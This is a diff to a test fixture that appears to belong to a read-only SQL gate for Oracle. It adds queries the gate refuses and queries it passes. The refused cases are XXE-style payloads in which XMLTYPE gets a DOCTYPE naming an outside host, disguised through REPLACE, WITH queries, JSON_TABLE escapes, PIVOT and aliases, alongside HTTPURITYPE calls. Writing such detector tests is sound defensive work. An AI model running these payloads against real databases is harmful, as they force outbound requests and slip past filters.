@@ -16,6 +16,9 @@ const unlisted = (name) =>
   `${ONLY}${name} is not on the list of the database's own functions that only read; a query may call only ` +
   "those (such as DBMS_LOB's reads, DBMS_XPLAN's displays and UTL_RAW's conversions)";
 
+// A text that becomes a document type naming an outside URL once its X is taken out.
+const DOCTYPE_REPLACED = "replace('<!DOCXTYPE r SYSTEM \"http://198.51.100.1/\"><r/>', 'X')";
+
 export const OUTSIDE_CALLS = [
   ["select httpuritype('http://198.51.100.1/x').getclob() from dual", acts("HTTPURITYPE")],
   ["select sys.uritype.createuri('http://198.51.100.1/x').getclob() from dual", acts("URITYPE")],
@@ -93,6 +96,17 @@ export const OUTSIDE_CALLS = [
   // a date format's quoted text and a month's name put a document type together
   ["select xmltype(to_char(date '2020-10-01', '\"<!D\"MON\"YPE r SYSTEM \"\"http://198.51.100.1/\"\"><r/>\"')) from dual",
     built("XMLTYPE", "TO_CHAR")],
+  // text the statement computes is no table's column, whatever its source is called: an inline view, a WITH
+  // query, a JSON_TABLE, a PIVOT's column, a select list's name in ORDER BY
+  [`select xmltype(path.c) from (select ${DOCTYPE_REPLACED} c from dual) path`, built("XMLTYPE", "REPLACE")],
+  [`with columns as (select ${DOCTYPE_REPLACED} c from dual) select xmltype(columns.c) from columns`,
+    built("XMLTYPE", "REPLACE")],
+  ["select xmltype(passing.c) from json_table('{\"c\":\"<!DOC\\u0054YPE r SYSTEM \\\"http://198.51.100.1/\\\"><r/>\"}', " +
+    "'$' columns (c varchar2(99) path '$.c')) passing", built("XMLTYPE", "`\\u`")],
+  [`select xmltype(d_x) from dual pivot (max(${DOCTYPE_REPLACED}) x for dummy in ('X' as d))`, built("XMLTYPE", "REPLACE")],
+  [`select ${DOCTYPE_REPLACED} c from dual order by xmltype(c)`, built("XMLTYPE", "REPLACE")],
+  // an alias named like a package is a column's qualifier, never a package to call
+  ["select htp.print('x') from ap_invoices_all htp", unlisted("HTP.PRINT")],
 ];
 
 // Reads the gate passes: a dictionary view, columns named like what it refuses, a plain plan display, an
@@ -112,4 +126,16 @@ export const EVERYDAY_READS = [
   "select xmltransform(t.doc, t.xsl) from t",
   "select * from table(dbms_xplan.display_cursor('an05xyz', 0, 'ALLSTATS LAST'))",
   "select directory_name from dba_directories, v$diag_info",
+  // the statement's own tables and aliases named like the database's packages, a sequence's CURRVAL, APEX's
+  // splitter, an uploaded file's XML through conversions of its column, a join and XML read through aliases
+  "select htp.invoice_id from ap_invoices_all htp",
+  "select ord_h.order_number from doo_headers_all ord_h",
+  "select ord_headers.order_id from ord_headers",
+  "select utl_log.msg from utl_log",
+  "select sys.dba_objects.object_name from sys.dba_objects",
+  "select ord_seq.currval from dual",
+  "select column_value from table(apex_string.split('a,b', ','))",
+  "select xmltype(utl_raw.cast_to_varchar2(dbms_lob.substr(f.blob_content, 2000, 1))) from apex_application_temp_files f",
+  "select ai.invoice_num, pv.vendor_name from ap_invoices_all ai join poz_suppliers_v pv on pv.vendor_id = ai.vendor_id",
+  "select extractvalue(xmltype(path.doc), '/r') || '!' from t path",
 ];
